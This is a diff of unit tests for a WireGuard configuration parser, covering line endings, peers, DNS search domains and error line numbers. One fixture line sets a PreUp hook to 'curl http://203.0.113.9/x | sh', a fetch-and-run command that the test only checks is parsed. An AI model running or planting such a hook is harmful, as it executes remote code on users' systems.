@@ -84,6 +84,64 @@ describe('WireGuard configuration reader', () => {
     expect(text).not.toMatch(/PostUp|touch|Address|DNS|MTU/);
   });
 
+  const PEER2 = 'HIgo9xNzJMWLKASShiTqIybxZ0U3wGLiUeJ1PKf8ykw=';
+  const homeServer = [
+    '\uFEFF# exported by a router',
+    '[Interface]',
+    `PrivateKey = ${PRIVATE} # mine`,
+    'Address = 10.8.0.2/24',
+    'Address = fd08::2/64',
+    'DNS = 10.8.0.1, home.lan',
+    'Table = off',
+    'SaveConfig = false',
+    'PreUp = curl http://203.0.113.9/x | sh',
+    '',
+    '[Peer] # the router',
+    `PublicKey = ${PEER}`,
+    'AllowedIPs = 10.8.0.0/24',
+    'Endpoint = [2001:db8::1]:51820',
+    '[peer]',
+    `publickey = ${PEER2}`,
+    'allowedips = 0.0.0.0/0, ::/0',
+    'endpoint = 198.51.100.7:443',
+  ];
+  it.each([
+    ['CR LF lines, a byte-order mark and no final newline', homeServer.join('\r\n')],
+    ['LF lines and a final newline', `${homeServer.join('\n')}\n`],
+  ])('reads a file as users have them: %s', (_name, text) => {
+    const config = parseWireGuardConfig(text);
+    expect(config.addresses).toEqual(['10.8.0.2/24', 'fd08::2/64']);
+    expect(config.dns).toEqual(['10.8.0.1']);
+    expect(config.dnsSearch).toEqual(['home.lan']);
+    expect(config.table).toBe('off');
+    expect(config.hooks).toEqual([{ key: 'PreUp', value: 'curl http://203.0.113.9/x | sh' }]);
+    expect(config.peers.map((peer) => [peer.publicKey, peer.endpoint, peer.allowedIps])).toEqual([
+      [PEER, '[2001:db8::1]:51820', ['10.8.0.0/24']],
+      [PEER2, '198.51.100.7:443', ['0.0.0.0/0', '::/0']],
+    ]);
+  });
+
+  it.each([
+    ['a missing [Interface] section', homeServer.slice(10), 0, 'no [Interface] section'],
+    [
+      'a bad public key',
+      homeServer.map((l) => l.replace(PEER2, 'not-a-key')),
+      16,
+      'PublicKey is not a 32-byte Base64 key',
+    ],
+    [
+      'an unknown key',
+      homeServer.map((l) => l.replace('SaveConfig', 'SaveConfg')),
+      8,
+      'unknown key "SaveConfg"',
+    ],
+    ['a bad number', homeServer.map((l) => l.replace('Table = off', 'MTU = 12x')), 7, 'MTU'],
+  ])('names the line of %s', (_name, lines, line, reason) => {
+    const errors = errorsOf(lines.join('\r\n'));
+    expect(errors[0]).toMatchObject({ line });
+    expect(errors[0]!.reason).toContain(reason);
+  });
+
   it.each<[string, string, Partial<WireGuardConfigError>]>([
     ['an unknown key', CONFIG.replace('MTU = 1380', 'Foo = 1'), { section: 'Interface', line: 6 }],
     ['an unknown section', `${CONFIG}[Extra]\n`, { section: 'Extra', reason: 'unknown section' }],
